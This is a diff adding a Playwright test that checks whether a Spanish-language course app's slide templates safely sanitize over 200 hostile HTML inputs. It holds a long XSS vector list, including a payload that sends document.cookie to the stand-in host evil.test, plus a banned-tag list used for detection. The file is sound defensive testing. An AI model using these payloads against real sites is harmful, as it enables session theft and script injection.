@@ -1,0 +1,252 @@
+import type { Page } from '@playwright/test';
+import { DEMO_PASSWORD, expect, test } from './fixtures';
+
+// Slides carry their HTML lower-cased, so the hook the payloads call is all lower case.
+const VECTORS: string[] = [
+  '<script>pwn(§)</script>',
+  '<script src="data:text/javascript,pwn(§)"></script>',
+  '<img src=x onerror=pwn(§)>',
+  '<img src="x" onerror="pwn(§)">',
+  '<img/src=x/onerror=pwn(§)>',
+  '<img src=x\tonerror=pwn(§)>',
+  '<img src=`x`onerror=pwn(§)>',
+  '<img src=x onerror="&#112;wn(N)">',
+  '<img src=x onerror=pwn(§)//',
+  '<img srcset="x" onerror=pwn(§)>',
+  '<picture><source srcset=x><img onerror=pwn(§)></picture>',
+  '<input type=image src=x onerror=pwn(§)>',
+  '<svg onload=pwn(§)>',
+  '<svg/onload=pwn(§)>',
+  '<svg><script>pwn(§)</script></svg>',
+  '<svg><animate onbegin=pwn(§) attributeName=x dur=1s>',
+  '<svg><set attributeName=onmouseover to=pwn(§)>',
+  '<svg><a xlink:href="javascript:pwn(§)"><text x=20 y=20>x</text></a></svg>',
+  '<svg><foreignobject><img src=x onerror=pwn(§)></foreignobject></svg>',
+  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='pwn(§)'/></svg>#x"></use></svg>`,
+  '<body onload=pwn(§)>',
+  '<body/onload=pwn(§)>',
+  '<frameset onload=pwn(§)>',
+  '<iframe src="javascript:pwn(§)"></iframe>',
+  '<iframe srcdoc="<script>parent.pwn(§)</script>"></iframe>',
+  '<iframe src="data:text/html,<script>parent.pwn(§)</script>"></iframe>',
+  '<object data="javascript:pwn(§)"></object>',
+  '<object data="data:text/html,<script>parent.pwn(§)</script>"></object>',
+  '<embed src="javascript:pwn(§)">',
+  '<a href="javascript:pwn(§)">enlace</a>',
+  '<a href="JaVaScRiPt:pwn(§)">enlace</a>',
+  '<a href="&#106;avascript:pwn(§)">enlace</a>',
+  '<a href=" javascript:pwn(§)">enlace</a>',
+  '<a href="jav&#x09;ascript:pwn(§)">enlace</a>',
+  '<a href="javascript&colon;pwn(§)">enlace</a>',
+  '<a href="java&NewLine;script:pwn(§)">enlace</a>',
+  '<a href="vbscript:pwn(§)">enlace</a>',
+  '<a href="data:text/html,<script>pwn(§)</script>">enlace</a>',
+  '<a onclick=pwn(§) href=#>enlace</a>',
+  '<a href="https://evil.test/robo">enlace</a>',
+  '<form action="javascript:pwn(§)"><button>enviar</button></form>',
+  '<form><button formaction="javascript:pwn(§)">enviar</button></form>',
+  '<form><input formaction=javascript:pwn(§) type=submit value=enviar></form>',
+  '<isindex action=javascript:pwn(§) type=submit>',
+  '<input autofocus onfocus=pwn(§)>',
+  '<select autofocus onfocus=pwn(§)></select>',
+  '<textarea autofocus onfocus=pwn(§)></textarea>',
+  '<keygen autofocus onfocus=pwn(§)>',
+  '<div tabindex=1 autofocus onfocus=pwn(§)>foco</div>',
+  '<details open ontoggle=pwn(§)><summary>x</summary></details>',
+  '<video><source onerror=pwn(§)></video>',
+  '<audio src=x onerror=pwn(§)></audio>',
+  '<marquee onstart=pwn(§)>x</marquee>',
+  '<div onpointerenter=pwn(§)>pasar</div>',
+  '<div onclick=pwn(§)>clic</div>',
+  '<p onmouseover=pwn(§)>encima</p>',
+  '<div style="position:fixed;inset:0" onmousemove=pwn(§)>capa</div>',
+  '<math><mtext><table><mglyph><style><img src=x onerror=pwn(§)>',
+  '<math href="javascript:pwn(§)">x</math>',
+  '<math><maction actiontype="statusline" xlink:href="javascript:pwn(§)">x</maction></math>',
+  '<noscript><p title="</noscript><img src=x onerror=pwn(§)>"></p></noscript>',
+  '<template><img src=x onerror=pwn(§)></template>',
+  '<xmp><img src=x onerror=pwn(§)></xmp>',
+  '<title><img src=x onerror=pwn(§)></title>',
+  '<!--<img src=x onerror=pwn(§)>-->',
+  '<![CDATA[<img src=x onerror=pwn(§)>]]>',
+  '"><img src=x onerror=pwn(§)>',
+  "'><script>pwn(§)</script>",
+  '</p><script>pwn(§)</script><p>',
+  '<scr<script>ipt>pwn(§)</scr</script>ipt>',
+  '<<script>pwn(§)//<</script>',
+  '<style>@import "javascript:pwn(§)";</style>',
+  '<style>*{background:url("https://evil.test/s.png")}</style>',
+  '<div style="background:url(javascript:pwn(§))">fondo</div>',
+  '<table background="javascript:pwn(§)"><tr><td>x</td></tr></table>',
+  '<base href="javascript:pwn(§)//">',
+  '<meta http-equiv="refresh" content="0;url=javascript:pwn(§)">',
+  '<link rel=import href="data:text/html,<script>pwn(§)</script>">',
+  '<link rel=stylesheet href="https://evil.test/x.css">',
+  '<img src="https://evil.test/pixel.png">',
+  '<audio src="https://evil.test/a.ogg" autoplay></audio>',
+  `<img src=x onerror="fetch('https://evil.test/'+document.cookie)">`,
+];
+
+// Each vector alone, inside a paragraph and inside a list item.
+const CONTEXTS: ((v: string) => string)[] = [
+  (v) => v,
+  (v) => `<p>antes ${v} después</p>`,
+  (v) => `<ul><li>${v}</li></ul>`,
+];
+
+const PAYLOADS = CONTEXTS.flatMap((wrap) => VECTORS.map((v) => wrap(v))).map((p, i) => p.replaceAll('§', String(i)));
+const TEMPLATES = ['smu01', 'smu06', 'smu07'];
+
+function corpusAnswer(): string {
+  const slides = PAYLOADS.flatMap((payload, i) =>
+    TEMPLATES.map((component, t) => ({
+      id: i * 3 + t,
+      component,
+      body: JSON.stringify({ title: payload, content: payload, image: 'media/slides/ecuaciones.png' }),
+      session_id: 101,
+    })),
+  );
+  return JSON.stringify({ data: { id: 101, slides } });
+}
+
+/** Counts, in the page, every way a payload could have run or been let through. */
+async function installWatch(page: Page) {
+  await page.addInitScript(() => {
+    const w = window as unknown as Record<string, unknown>;
+    const hits: string[] = [];
+    const policy: { directive: string; blocked: string }[] = [];
+    const unsafe: string[] = [];
+    const seen = new Set<string>();
+    w.xssWatch = { hits, policy, unsafe, seen };
+    w.pwn = (n: number) => hits.push(`pwn ${n}`);
+    for (const name of ['alert', 'confirm', 'prompt', 'print'] as const) {
+      w[name] = () => hits.push(name);
+    }
+    document.addEventListener('securitypolicyviolation', (e) =>
+      policy.push({ directive: e.effectiveDirective, blocked: e.blockedURI }),
+    );
+    const BANNED = new Set([
+      'script',
+      'iframe',
+      'frame',
+      'frameset',
+      'object',
+      'embed',
+      'form',
+      'style',
+      'base',
+      'meta',
+      'link',
+    ]);
+    const inspect = (el: Element) => {
+      for (const node of [el, ...el.querySelectorAll('*')]) {
+        if (BANNED.has(node.localName)) unsafe.push(`<${node.localName}>`);
+        for (const a of node.attributes) {
+          if (a.name.startsWith('on')) unsafe.push(`${node.localName} ${a.name}`);
+          if (/^\s*(javascript|vbscript|data):/i.test(a.value) && a.name !== 'alt') unsafe.push(`${a.name}=${a.value}`);
+        }
+      }
+    };
+    new MutationObserver((records) => {
+      for (const r of records) {
+        for (const n of r.addedNodes) {
+          if (!(n instanceof Element)) continue;
+          const html = n.closest('.html-view') ?? n.querySelector('.html-view');
+          if (html) inspect(n.closest('.html-view') ? n : html);
+          for (const item of [n, ...n.querySelectorAll('.content-item')]) {
+            const i = item.getAttribute('data-index');
+            if (item.classList.contains('content-item') && i !== null) seen.add(i);
+          }
+        }
+      }
+    }).observe(document, { childList: true, subtree: true });
+  });
+}
+
+test(`${PAYLOADS.length} hostile HTML texts through every HTML template run nothing and follow nothing`, async ({
+  page,
+  server,
+}) => {
+  test.setTimeout(180_000);
+  expect(PAYLOADS.length).toBeGreaterThanOrEqual(200);
+  const outside: string[] = [];
+  await page.route(
+    (url) => url.origin !== new URL(server.url).origin,
+    (route) => {
+      outside.push(route.request().url());
+      return route.abort();
+    },
+  );
+  await page.route('**/api/sessions/101', (route) =>
+    route.fulfill({ contentType: 'application/json', body: corpusAnswer() }),
+  );
+  const popups: string[] = [];
+  page.on('popup', (p) => popups.push(p.url()));
+  await installWatch(page);
+
+  await page.goto('/');
+  await page.getByRole('button', { name: 'Comenzar' }).click();
+  await page.getByLabel('Correo electrónico').fill('ana@brenvo.test');
+  await page.getByLabel('Contraseña', { exact: true }).fill(DEMO_PASSWORD);
+  await page.getByRole('button', { name: 'INGRESAR', exact: true }).click();
+  const onTop = page.locator('.route:not([hidden])');
+  await expect(onTop).toHaveAttribute('data-route', 'cursos');
+  await onTop.locator('.swiper-slide-active .card-swiper-card').click();
+  await onTop.getByRole('button', { name: 'Semana 1: Números reales' }).click();
+  await onTop.getByRole('button', { name: 'Los números reales', exact: true }).click();
+  await expect(onTop).toHaveAttribute('data-route', 'courseContent');
+  await expect(onTop.locator('.content-item').first()).toBeVisible();
+  const address = page.url();
+
+  // Down the whole list: every slide is built in turn, and everything in it is pressed, hovered and focused.
+  const count = PAYLOADS.length * TEMPLATES.length;
+  await page.evaluate(async (total) => {
+    const frame = () => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r)));
+    const scroller = document.querySelector<HTMLElement>('.route:not([hidden]) .content-scroll')!;
+    const seen = (window as unknown as { xssWatch: { seen: Set<string> } }).xssWatch.seen;
+    for (
+      let guard = 0;
+      guard < 20 * total &&
+      !(seen.size >= total && scroller.scrollTop + scroller.clientHeight >= scroller.scrollHeight - 1);
+      guard++
+    ) {
+      for (const el of scroller.querySelectorAll<HTMLElement>('.html-view, .html-view *')) {
+        for (const type of ['pointerenter', 'mouseover', 'mousemove', 'focus', 'click', 'toggle', 'animationstart']) {
+          el.dispatchEvent(new Event(type, { bubbles: true, cancelable: true }));
+        }
+        if (el instanceof HTMLAnchorElement) el.click();
+      }
+      scroller.scrollTop += scroller.clientHeight * 0.8;
+      await frame();
+    }
+  }, count);
+  // Late errors of broken pictures would fire now.
+  await page.waitForTimeout(500);
+
+  const watch = await page.evaluate(() => {
+    const w = (
+      window as unknown as {
+        xssWatch: {
+          hits: string[];
+          policy: { directive: string; blocked: string }[];
+          unsafe: string[];
+          seen: Set<string>;
+        };
+      }
+    ).xssWatch;
+    return { hits: w.hits, policy: w.policy, unsafe: w.unsafe, seen: w.seen.size };
+  });
+  expect(watch.seen).toBe(count);
+  expect(watch.hits).toEqual([]);
+  expect(watch.unsafe).toEqual([]);
+  // The only blocks expected are pictures, sounds and style sheets from another host, stopped by the policy.
+  const unexpected = watch.policy.filter(
+    (v) =>
+      !(['img-src', 'media-src', 'style-src-elem'].includes(v.directive) && v.blocked.startsWith('https://evil.test')),
+  );
+  expect(unexpected).toEqual([]);
+  expect(page.url()).toBe(address);
+  expect(popups).toEqual([]);
+  expect(outside).toEqual([]);
+  await expect(onTop).toHaveAttribute('data-route', 'courseContent');
+});
